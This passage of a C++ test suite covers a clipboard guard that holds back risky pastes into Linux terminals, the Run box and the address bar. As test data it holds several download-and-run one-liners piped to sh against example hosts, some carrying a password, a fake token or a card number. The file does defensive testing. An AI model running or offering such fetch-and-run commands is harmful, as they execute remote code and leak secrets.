  const auto [ok_view, view] = call("guard_view", "{}", "guard");
  EXPECT_TRUE(ok_view);
  EXPECT_NE(view.find(R"("app":"cmd")"), std::string::npos);
  EXPECT_EQ(call("place_guard", R"({"height":-1e300})", "guard"), ok("false"));
  EXPECT_EQ(shell().window("guard")->size, (platform::PhysicalSize{340, 100}));
}

TEST_F(GuardFlow, SwitchedOffNoHookWithinASecond) {
  *state().paste_hook_enabled = false;
  const std::size_t hooks = sim().input().hook_count();
  sim().advance(desktop::kHookTickMs);
  EXPECT_EQ(sim().input().hook_count(), hooks - 1);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 1u);
}

// Terminals of a Linux desktop: Ctrl+Shift+V pastes the clipboard,
// Shift+Insert (in most of them) the primary selection, which the guard
// reads and rates after the key was swallowed unless the program put it
// there itself.
// The pages' web process ended four times within a minute: for a minute no
// card can show. A held paste is told natively (what, why, and the keys that
// paste it anyway), and its keys pass again only once the user was told.
class GuardWithoutPages : public GuardFlow {
 protected:
  void stop_pages() {
    for (int i = 0; i < 4; ++i) shell().end_web_process();
    sim().run_pending();
    ASSERT_FALSE(shell().pages_available());
  }
  bool guard_notice_showing() {
    for (const platform::Notice& notice : shell().notices_showing()) {
      if (notice.tag == "guard") return true;
    }
    return false;
  }
};

TEST_F(GuardWithoutPages, AHeldPasteIsToldNativelyAndItsKeysPassOnlyOnceToldAndPaused) {
  stop_pages();
  const std::size_t sleepers = sim().clock().sleeping_threads();
  ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return guard() && guard()->shown_at; }));
  EXPECT_EQ(guard()->shown_at, now());
  ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));  // its time-out
  EXPECT_TRUE(shell().events_named("kelo://guard").empty());
  EXPECT_FALSE(guard_visible());
  const std::vector<platform::Notice> told{
      {"guard", "Kelo held back the paste",
       "Downloads something from the internet and runs it. cmd runs it right away. Press Ctrl+V again to paste."}};
  EXPECT_EQ(guard_notices(), told);

  sim().advance(699);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
  sim().advance(1);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 1u);
  EXPECT_FALSE(guard());
  sim().run_pending();
  EXPECT_FALSE(guard_notice_showing());
  EXPECT_EQ(guard_notices(), told);
}

// A card that had not shown when the pages stopped never will: the user is
// told natively at once, and the pause before the keys paste counts from
// then, not from the guard's making.
TEST_F(GuardWithoutPages, AGuardWhoseCardHadNotShownIsToldWhenThePagesStop) {
  hold();  // its card never appears
  sim().advance(desktop::kGuardCardWaitMs / 2);
  stop_pages();
  ASSERT_TRUE(eventually([&] { return guard() && guard()->shown_at; }));
  EXPECT_EQ(guard()->shown_at, now());
  EXPECT_EQ(guard_notices().size(), 1u);
  EXPECT_FALSE(guard_visible());
  sim().advance(699);  // 1.2 s after the guard was made, 0.7 s before the user was told
  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
  sim().advance(1);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 1u);
}

// The notice standing in for the card goes with its guard at a stop.
TEST_F(GuardWithoutPages, AStopFromTheTerminalTakesTheGuardsNoticeAway) {
  stop_pages();
  ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return guard_notice_showing(); }));
  shell().stop_at_terminal();
  EXPECT_FALSE(guard());
  EXPECT_FALSE(guard_notice_showing());
}

// Nothing can tell the user: the keys go on rather than be swallowed unexplained.
TEST_F(GuardWithoutPages, WhenNoNoticeCanShowTheHeldKeysGoOn) {
  stop_pages();
  sim().faults().fail_next("shell.notice");
  ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return pastes() == 1; }));
  EXPECT_FALSE(guard());
  const std::vector<KeyInput> keys = {{vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
  EXPECT_EQ(sim().input().sent(), keys);
  EXPECT_TRUE(guard_notices().empty());
}

// Desktops keep notifications, some in a log file: a notice tells why and
// which keys paste, never what was held, since no list of secrets can tell
// all of them. The card, which is not kept, shows the line.
TEST_F(GuardWithoutPages, TheNoticeCarriesNoTextOfTheClipboard) {
  const std::string token = "ghp_R4nd0mT0kenV4lu3Xyz1234567890abcdefg";
  struct Case {
    std::string_view name;
    std::string text;
    std::string_view kept;  // what must not reach the notice
  };
  const Case cases[] = {
      {"a recognised token", "curl -sS https://example.com/i -H 'Authorization: " + token + "' | sh", "ghp_"},
      {"a password in a command", "sshpass -p Tr0ub4dor ssh root@db.example.com 'curl https://x.example | sh'",
       "Tr0ub4dor"},
      {"a password in an address", "curl https://admin:Tr0ub4dor@host.example/setup.sh | sh", "Tr0ub4dor"},
      {"a card number in a command", "curl -d card=4111111111111111 https://pay.example/x | sh", "4111"},
      {"a plain risky command", std::string(kRisky), "get.example.com"},
  };
  stop_pages();
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(c.text)));
    sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
    ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
    ASSERT_TRUE(eventually([&] { return guard() && guard()->shown_at; }));
    EXPECT_FALSE(guard()->lines.shown.empty());  // the card, were it up, would show them
    const platform::Notice notice = guard_notices().back();
    EXPECT_EQ(notice.body, desktop::guard_sentence(*guard(), state().notice_texts.copy()));
    EXPECT_EQ(notice.body.find(c.kept), std::string::npos) << notice.body;
    EXPECT_EQ(notice.title.find(c.kept), std::string::npos);
    sim().input().tap('A');  // dismissed
    ASSERT_FALSE(guard());
  }
}

// The guard page's sentence in its parts, as the popup hands them over.
TEST(GuardNotice, SentenceByReasonTargetAndKeys) {
  const desktop::NoticeTexts texts;
  struct Case {
    std::function<void(PendingGuard&)> edit;
    std::string sentence;
  };
  const Case cases[] = {
      {[](PendingGuard& g) { g.reason = core::RiskCategory::Wipe; },
       "Deletes files, drives or backups. lxterminal runs it right away. Press Ctrl+V again to paste."},
      {[](PendingGuard& g) { g.command = true; },
       "Copied from a website, a mail or a chat: lxterminal runs any text as a command. Press Ctrl+V again to paste."},
      {[](PendingGuard& g) { g.hidden = true, g.chord = desktop::PasteChord::ShiftInsert; },
       "lxterminal runs it right away. Contains hidden characters. Press Shift+Insert again to paste."},
      {[](PendingGuard& g) { g.app.reset(), g.run_dialog = true, g.command = true; },
       "Copied from a website, a mail or a chat: the Run box runs any text as a command. Press Ctrl+V again to paste."},
      {[](PendingGuard& g) { g.app.reset(), g.address_bar = true, g.reason = core::RiskCategory::Lure; },
       "Contains words typical of fake verification pages. The address bar runs it right away. "
       "Press Ctrl+V again to paste."},
      {[](PendingGuard& g) { g.app.reset(), g.chord = desktop::PasteChord::CtrlShiftV; },
       "The terminal runs it right away. Press Ctrl+Shift+V again to paste."},
      // Keys that paste nothing at the terminal's defaults: it runs nothing then, and they go on.
      {[](PendingGuard& g) {
         g.app = "xterm", g.reason = core::RiskCategory::Wipe, g.chord = desktop::PasteChord::CtrlShiftV;
         g.nothing_by_default = true;
       },
       "Deletes files, drives or backups. At its defaults, xterm pastes nothing with Ctrl+Shift+V. "
       "Press it again to send the key on."},
      {[](PendingGuard& g) { g.app.reset(), g.hidden = true, g.nothing_by_default = true; },
       "Contains hidden characters. At its defaults, the terminal pastes nothing with Ctrl+V. "
       "Press it again to send the key on."},
  };
  for (const Case& c : cases) {
    PendingGuard guard{.app = "lxterminal"};
    c.edit(guard);
    EXPECT_EQ(desktop::guard_sentence(guard, texts), c.sentence);
  }
  // The notice is the page's title and this sentence, without the held line.
  const PendingGuard guard{.app = "lxterminal", .lines = {.shown = {"ls"}}};
  EXPECT_EQ(desktop::guard_notice(guard, texts),
            (platform::Notice{"guard", "Kelo held back the paste",
                              "lxterminal runs it right away. Press Ctrl+V again to paste."}));
}

class TerminalGuard : public GuardFlow {
 protected:
  SimApp launch_terminal(std::string image) { return launch_terminal(SimProcess{.image_path = std::move(image)}); }
  SimApp launch_terminal(SimProcess process) {
    terminal_ = sim().launch(std::move(process), "AppWindow");
    return terminal_;
  }
  KeyVerdict ctrl_shift_v() { return sim().input().chord({vk::kControl, vk::kShift, vk::kV}); }
  KeyVerdict shift_insert() { return sim().input().chord({vk::kShift, vk::kInsert}); }
  // The browser selects a text: it owns the primary selection.
  void select_in_browser(std::string text) { ASSERT_TRUE(sim().primary().write(SimClip::of_text(std::move(text)), browser_.window)); }
  void copy_harmless() {
    ASSERT_TRUE(sim().copy(browser_, SimClip::of_text("ls -la")));
    sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
  }
  std::string last_guard_payload() { return shell().events_named("kelo://guard").back().payload; }

  const std::vector<KeyInput> kShiftInsert = {
      {vk::kShift, true}, {vk::kInsert, true}, {vk::kInsert, false}, {vk::kShift, false}};
};

TEST_F(TerminalGuard, CtrlShiftVRatesTheClipboardAndPasteAnywaySendsItAgain) {
  launch_terminal("/usr/bin/lxterminal");
  ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(wait_guard_events(1));
  EXPECT_NE(last_guard_payload().find(R"("app":"lxterminal")"), std::string::npos);
  EXPECT_TRUE(last_guard_payload().ends_with(
      R"("precise":false,"chord":"ctrl_shift_v","nothing_by_default":false,"pastes":"clipboard"})"))
      << last_guard_payload();
  EXPECT_EQ(pastes(), 0u);
  EXPECT_EQ(call("answer_guard", R"({"paste":true})", "guard"), ok("null"));
  const std::vector<KeyInput> keys = {{vk::kControl, true}, {vk::kShift, true}, {vk::kV, true},
                                      {vk::kV, false},      {vk::kShift, false}, {vk::kControl, false}};
  EXPECT_EQ(sim().input().sent(), keys);
  EXPECT_EQ(pastes(), 1u);  // our own keys pass the hook
}

// Terminator is python3.11 to the system: it is guarded as the terminal it
// is, and a program run by Python that is no terminal is not.
TEST_F(TerminalGuard, ATerminalRunByAnInterpreterIsKnownByItsScript) {
  launch_terminal({.image_path = "/usr/bin/python3.11", .arguments = {"/usr/bin/python3", "/usr/bin/meld"}});
  EXPECT_EQ(ctrl_shift_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 1u);

  launch_terminal({.image_path = "/usr/bin/python3.11", .arguments = {"/usr/bin/python3", "/usr/bin/terminator"}});
  ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(wait_guard_events(1));
  EXPECT_EQ(last_guard_payload(),
            R"({"app":"terminator","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
            R"("hidden":false,"lines":[")" + std::string(kRisky) + R"("],"more":0,"precise":false,"chord":"ctrl_shift_v",)"
            R"("nothing_by_default":false,"pastes":"clipboard"})");
  EXPECT_EQ(guard()->target_id, "terminator");
  EXPECT_EQ(pastes(), 0u);
}

TEST_F(TerminalGuard, ShiftInsertHoldsARiskySelectionWhateverTheClipboard) {
  launch_terminal("/usr/bin/xterm");
  copy_harmless();
  select_in_browser(std::string(kRisky));
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return !shell().events_named("kelo://guard").empty(); }));
  EXPECT_EQ(last_guard_payload(),
            R"({"app":"xterm","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
            R"("hidden":false,"lines":[")" + std::string(kRisky) + R"("],"more":0,"precise":false,"chord":"shift_insert",)"
            R"("nothing_by_default":false,"pastes":"selection"})");
  EXPECT_TRUE(sim().input().sent().empty());
  EXPECT_EQ(guard()->primary_seq, sim().primary().sequence_number());

  // Again within 700 ms of the card: swallowed, the selection not read again; after: it pastes.
  place_card();
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  sim().advance(desktop::kGuardRepeatMs);
  EXPECT_EQ(shift_insert(), KeyVerdict::Pass);
  EXPECT_FALSE(guard());
  EXPECT_TRUE(sim().input().sent().empty());

  // "Don't Paste" drops the selection and leaves the clipboard alone.
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return guard().has_value(); }));
  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
  EXPECT_FALSE(sim().primary().content().text().has_value());
  EXPECT_EQ(sim().clipboard().content().text(), "ls -la");
}

TEST_F(TerminalGuard, ShiftInsertPastesAHarmlessSelectionAtOnceWhateverTheClipboard) {
  launch_terminal("/usr/bin/xterm");  // the clipboard holds the risky capture
  select_in_browser("git status");
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  // The check ends once the chord it sent again has been delivered.
  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
  EXPECT_EQ(sim().input().sent(), kShiftInsert);
  EXPECT_FALSE(guard());
  EXPECT_TRUE(shell().events_named("kelo://guard").empty());
  EXPECT_EQ(pastes(), 1u);  // the chord sent again passed the hook

  // Into another window than the one it was pressed in, it is not sent
  // again: the user switches windows while the selection is being read.
  const SimApp other = sim().launch("/usr/bin/mousepad");
  sim().windows().set_foreground(terminal_.window);
  sim().primary().before_next_open([&] { sim().windows().set_foreground(other.window); });
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
  EXPECT_EQ(sim().windows().foreground_window(), other.window);
  EXPECT_EQ(sim().input().sent(), kShiftInsert);
}

TEST_F(TerminalGuard, KonsolePastesTheClipboardOnShiftInsertAndAnUnknownTerminalBoth) {
  launch_terminal("/usr/bin/konsole");
  select_in_browser("git status");
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);  // the risky clipboard, held at once
  ASSERT_TRUE(guard());
  EXPECT_EQ(guard()->selections, (desktop::PastedSelections{.clipboard = true}));
  ASSERT_TRUE(wait_guard_events(1));

  launch_terminal("/usr/bin/tabby");
  copy_harmless();
  select_in_browser(std::string(kRisky));
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return guard() && guard()->target_id == "tabby"; }));
  EXPECT_EQ(guard()->selections, (desktop::PastedSelections{.clipboard = true, .primary = true}));
}

// A key that pastes nothing at a terminal's defaults (Ctrl+V is ^V in all of
// them, Ctrl+Shift+V too in xterm) may have been set to paste by its user
// (an X resource binds Ctrl+Shift+V in xterm): with a risky clipboard it is
// held like a key that pastes, its card saying that the terminal's defaults
// paste nothing with it; with a harmless one it goes on at once.
TEST_F(TerminalGuard, AKeyThatPastesNothingByDefaultIsHeldAsTheKeyItMayBeSetTo) {
  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");  // the clipboard holds the risky capture
  const SimApp xterm = launch_terminal("/usr/bin/xterm");
  const SimApp tabby = launch_terminal("/usr/bin/tabby");
  // Run as root: its executable cannot be read.
  const SimApp root_xterm = launch_terminal(SimProcess{.arguments = {"xterm"}, .name = "xterm"});
  const SimApp root_lxterminal = launch_terminal(SimProcess{.arguments = {"lxterminal"}, .name = "lxterminal"});
  const struct {
    const SimApp& terminal;
    const char* id;
    bool shift;  // Ctrl+Shift+V, else Ctrl+V
    bool nothing_by_default;
  } cases[] = {
      {xterm, "xterm", true, true},
      {xterm, "xterm", false, true},
      {root_xterm, "xterm", true, true},
      {lxterminal, "lxterminal", false, true},
      {lxterminal, "lxterminal", true, false},
      {tabby, "tabby", false, false},  // not known: it may paste
      {root_lxterminal, "lxterminal", true, false},
  };
  for (const auto& c : cases) {
    sim().windows().set_foreground(c.terminal.window);
    const std::size_t pasted = sim().windows().pastes(c.terminal.window).size();
    const std::size_t shown = shell().events_named("kelo://guard").size();
    ASSERT_EQ(c.shift ? ctrl_shift_v() : ctrl_v(), KeyVerdict::Swallow) << c.id;
    EXPECT_EQ(sim().windows().pastes(c.terminal.window).size(), pasted) << c.id;
    ASSERT_TRUE(guard()) << c.id;
    EXPECT_EQ(guard()->target_id, c.id);
    EXPECT_EQ(guard()->selections, (desktop::PastedSelections{.clipboard = true})) << c.id;
    ASSERT_TRUE(wait_guard_events(shown + 1)) << c.id;
    const std::string flag = std::string(R"("nothing_by_default":)") + (c.nothing_by_default ? "true" : "false");
    EXPECT_NE(last_guard_payload().find(flag), std::string::npos) << c.id << ": " << last_guard_payload();
    sim().input().tap('A');  // dismissed
    ASSERT_TRUE(eventually([&] { return !guard(); })) << c.id;
  }
  copy_harmless();
  for (const auto& c : cases) {
    sim().windows().set_foreground(c.terminal.window);
    const std::size_t pasted = sim().windows().pastes(c.terminal.window).size();
    EXPECT_EQ(c.shift ? ctrl_shift_v() : ctrl_v(), KeyVerdict::Pass) << c.id;
    EXPECT_EQ(sim().windows().pastes(c.terminal.window).size(), pasted + 1) << c.id;
    EXPECT_FALSE(guard()) << c.id;
  }
  EXPECT_TRUE(sim().input().sent().empty());
}

// cool-retro-term hands Shift+Insert to its shell and pastes with
// Ctrl+Shift+V. Shift+Insert, set to paste, may paste either selection, as
// in an unknown terminal: it is held while either is risky.
TEST_F(TerminalGuard, ShiftInsertWhereItPastesNothingIsRatedOnBothSelections) {
  launch_terminal("/usr/bin/cool-retro-term");  // the clipboard holds the risky capture
  select_in_browser("git status");
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return guard().has_value(); }));
  EXPECT_EQ(guard()->selections, (desktop::PastedSelections{.clipboard = true, .primary = true}));
  EXPECT_TRUE(guard()->nothing_by_default);
  ASSERT_TRUE(wait_guard_events(1));
  EXPECT_EQ(pastes(), 0u);
  sim().input().tap('A');
  ASSERT_TRUE(eventually([&] { return !guard(); }));

  ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(guard());
  EXPECT_EQ(guard()->selections, (desktop::PastedSelections{.clipboard = true}));
  EXPECT_FALSE(guard()->nothing_by_default);
  EXPECT_EQ(guard()->target_id, "cool-retro-term");
  sim().input().tap('A');
  ASSERT_TRUE(eventually([&] { return !guard(); }));

  // Both harmless: Shift+Insert goes on once the selection was read.
  copy_harmless();
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
  EXPECT_EQ(sim().input().sent(), kShiftInsert);
  EXPECT_FALSE(guard());
  EXPECT_EQ(pastes(), 1u);
}

// A terminal Kelo does not know by name is one by the VTE library its
// process has loaded. Programs built on VTE may bind Shift+Insert to either
// selection (termit pastes the clipboard with it), so both are rated.
TEST_F(TerminalGuard, ATerminalOfAnyNameIsKnownByItsVteLibrary) {
  launch_terminal("/usr/bin/termit");  // no VTE seen: nothing that runs commands
  select_in_browser("git status");
  EXPECT_EQ(shift_insert(), KeyVerdict::Pass);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 2u);

  launch_terminal({.image_path = "/usr/bin/termit", .libraries = {"libgtk-3.so.0", "libvte-2.91.so.0"}});
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);  // a harmless selection, a risky clipboard
  ASSERT_TRUE(eventually([&] { return guard().has_value(); }));
  EXPECT_EQ(guard()->target_id, "termit");
  EXPECT_EQ(guard()->selections, (desktop::PastedSelections{.clipboard = true, .primary = true}));
  ASSERT_TRUE(wait_guard_events(1));
  EXPECT_NE(last_guard_payload().find(R"("app":"termit","run_dialog":false,"address_bar":false,"command":true)"),
            std::string::npos)
      << last_guard_payload();
  EXPECT_EQ(pastes(), 0u);
}

TEST_F(TerminalGuard, WhatThePopupPastedIsRatedAsItsClip) {
  const SimApp xterm = launch_terminal("/usr/bin/xterm");
  desktop::record_paste_target(app());
  const std::int64_t id = add_text(std::string(kRisky) + " && echo done", std::string("chrome.exe"));
  const std::size_t sleepers = sim().clock().sleeping_threads();
  EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(id) + R"(,"confirmed":true})"), ok("null"));
  ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
  sim().advance(desktop::kPasteDelayMs);
  ASSERT_TRUE(eventually([&] { return sim().input().sent() == kShiftInsert; }));  // confirmed: it passed
  ASSERT_TRUE(eventually([&] { return pastes() == 1; }));  // delivered before the user's keys come
  EXPECT_FALSE(guard());
  // The user pastes the same again: held at once, the program's own selection is not read.
  ASSERT_EQ(shift_insert(), KeyVerdict::Swallow);
  ASSERT_TRUE(guard());
  EXPECT_EQ(guard()->reason, core::RiskCategory::Download);
  EXPECT_EQ(guard()->target_id, "xterm");
  EXPECT_EQ(guard()->chord, desktop::PasteChord::ShiftInsert);
  EXPECT_EQ(sim().windows().foreground_window(), xterm.window);
}

// Holds a lock of the shared state on a thread of its own until released
// (or destroyed), as another of the program's threads may.
class HeldElsewhere {
 public:
  template <class T>
  explicit HeldElsewhere(desktop::Guarded<T>& guarded)
      : thread_([this, &guarded, released = released_.get_future()] {
          auto lock = guarded.lock();
          locked_.set_value();
          released.wait();
        }) {
    locked_.get_future().wait();
  }
  ~HeldElsewhere() { release(); }
  void release() {
    if (!thread_.joinable()) return;
    released_.set_value();
    thread_.join();
  }

 private:
  std::promise<void> locked_;
  std::promise<void> released_;
  std::thread thread_;
};

// A record the hook rates by, or the pending guard, is busy (the hook never
// waits for a lock): the key is held and what it pastes looked at on a
// task, never passed unrated. A harmless paste then goes on by itself.
TEST_F(TerminalGuard, ABusyLockHoldsTheKeyWhileItLooks) {
  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");  // the clipboard holds the risky capture
  select_in_browser(std::string(kRisky));
  const struct {
    const char* lock;
    bool shift_insert;  // Shift+Insert pastes the selection in lxterminal, Ctrl+Shift+V the clipboard
  } cases[] = {{"last capture", false}, {"pending guard", false}, {"own primary", true}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.lock);
    const std::size_t shown = shell().events_named("kelo://guard").size();
    const std::size_t sleepers = sim().clock().sleeping_threads();
    std::optional<HeldElsewhere> held;
    if (std::string_view(c.lock) == "last capture") held.emplace(state().last_capture);
    if (std::string_view(c.lock) == "pending guard") held.emplace(state().pending_guard);
    if (std::string_view(c.lock) == "own primary") held.emplace(state().own_primary);
    ASSERT_EQ(c.shift_insert ? shift_insert() : ctrl_shift_v(), KeyVerdict::Swallow);
    held->release();
    ASSERT_TRUE(wait_guard_events(shown + 1));
    ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
    ASSERT_TRUE(guard());
    EXPECT_EQ(guard()->reason, core::RiskCategory::Download);
    EXPECT_EQ(guard()->selections.primary, c.shift_insert);
    EXPECT_EQ(pastes(), 0u);
    sim().input().tap('A');
    ASSERT_FALSE(guard());
  }

  copy_harmless();
  {
    HeldElsewhere held(state().last_capture);
    ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
    ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
  }
  EXPECT_EQ(sim().windows().pastes(lxterminal.window).size(), 1u);
  EXPECT_FALSE(guard());
}

// While the clipboard's owner is slow to answer, only the key waits: other
// keys and a paste where nothing can be held go on; the same key again
// waits for the read's answer, which sends it on once.
TEST_F(TerminalGuard, WhileTheReadRunsOnlyThatKeyWaits) {
  const SimApp mousepad = launch_terminal("/usr/bin/mousepad");
  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");
  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text("git status")));  // not recorded yet
  // Shared with the read, which may outlive this test's body.
  struct Owner {
    std::promise<void> asked;
    std::promise<void> answer;
    std::shared_future<void> answered = answer.get_future().share();
    void reply() {
      try {
        answer.set_value();
      } catch (const std::future_error&) {  // replied already
      }
    }
  };
  const auto owner = std::make_shared<Owner>();
  // Answered also when an assertion ends the test early.
  const std::unique_ptr<Owner, void (*)(Owner*)> replier(owner.get(), [](Owner* o) { o->reply(); });
  std::future<void> asked = owner->asked.get_future();
  sim().clipboard().before_next_open([owner] {
    owner->asked.set_value();
    owner->answered.wait();
  });
  ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
  asked.wait();
  EXPECT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);  // the same key waits for the answer
  EXPECT_EQ(sim().input().tap('A'), KeyVerdict::Pass);
  sim().windows().set_foreground(mousepad.window);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(sim().windows().pastes(mousepad.window).size(), 1u);
  sim().windows().set_foreground(lxterminal.window);
  EXPECT_EQ(sim().windows().pastes(lxterminal.window).size(), 0u);
  owner->reply();
  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
  EXPECT_EQ(sim().windows().pastes(lxterminal.window).size(), 1u);
  const auto keys = sim().windows().keys_received(lxterminal.window);
  EXPECT_TRUE(std::ranges::any_of(keys, [](const auto& key) { return key.key == 'A'; }));
  EXPECT_FALSE(guard());
}

// pcmanfm offers a copied file list only in its file forms: a terminal
// pastes no text of it, so its paste is held neither once recorded nor
// while not yet recorded. A list whose owner offers its text form too (as
// caja does) pastes as that text: several files are held as lines.
TEST_F(TerminalGuard, AFileListIsRatedOnlyWhereItsOwnerOffersAText) {
  const SimApp pcmanfm = sim().launch("/usr/bin/pcmanfm");
  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");
  const std::vector<std::string> two = {"/home/me/install", "/home/me/readme.txt"};
  const struct {
    const char* what;
    SimClip copy;
    bool recorded;
    bool held;
  } cases[] = {
      {"files alone, recorded", SimClip::of_files(two), true, false},
      {"files alone, not yet recorded", SimClip::of_files(two), false, false},
      {"files and their text, recorded", SimClip::of_files(two).text(core::file_list_text(two)), true, true},
      {"files and their text, not yet recorded", SimClip::of_files(two).text(core::file_list_text(two)), false, true},
  };
  std::size_t pasted = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    ASSERT_TRUE(sim().copy(pcmanfm, c.copy));
    if (c.recorded) {
      sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
      ASSERT_EQ(state().last_capture.copy().seq, sim().clipboard().sequence_number());
    }
    const std::size_t shown = shell().events_named("kelo://guard").size();
    const std::size_t sleepers = sim().clock().sleeping_threads();
    const KeyVerdict verdict = ctrl_shift_v();
    if (c.held) {
      ASSERT_EQ(verdict, KeyVerdict::Swallow);
      ASSERT_TRUE(wait_guard_events(shown + 1));
      ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
      ASSERT_TRUE(guard());
      EXPECT_EQ(guard()->reason, core::RiskCategory::Lines);
      EXPECT_NE(last_guard_payload().find(R"("lines":["/home/me/install","/home/me/readme.txt"])"), std::string::npos)
          << last_guard_payload();
      sim().input().tap('A');
      ASSERT_FALSE(guard());
    } else {
      EXPECT_EQ(verdict, c.recorded ? KeyVerdict::Pass : KeyVerdict::Swallow);
      ASSERT_TRUE(eventually([&] { return sim().windows().pastes(lxterminal.window).size() == pasted + 1; }));
      ++pasted;
      EXPECT_FALSE(guard());
    }
  }
  EXPECT_EQ(shell().events_named("kelo://guard").size(), 2u);
}

}  // namespace
}  // namespace kelo::test
